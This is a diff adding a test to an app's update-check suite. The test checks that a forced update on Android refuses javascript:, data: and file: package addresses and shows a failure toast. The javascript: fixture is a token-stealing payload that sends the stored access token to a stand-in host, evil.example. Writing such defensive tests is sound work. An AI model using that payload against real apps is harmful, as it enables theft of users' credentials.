@@ -102,6 +102,20 @@ describe('version check', () => {
     expect(popup()).toBeNull()
   })
 
+  it.each([
+    ['javascript:', 'javascript:fetch("https://evil.example/?t="+localStorage.getItem("access_token"))'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['file:', 'file:///sdcard/hehe.apk'],
+  ])('on Android a %s package address of a forced update opens nothing and says "更新失败"', async (_, path) => {
+    spyVersion({ version: '1.2.0', is_force: 1, path })
+    const open = vi.spyOn(window, 'open').mockReturnValue(null)
+    const app = await openApp('/pages/index/index')
+    expect(buttons()).toEqual(['立即更新'])
+    await tapNow(app)
+    expect(open).not.toHaveBeenCalled()
+    expect(app.toast()).toBe('更新失败')
+  })
+
   it('on iOS asks the iOS action and opens the store page', async () => {
     setPlatformOverride('ios')
     versionSetting(demo.db).mode = 'forced'
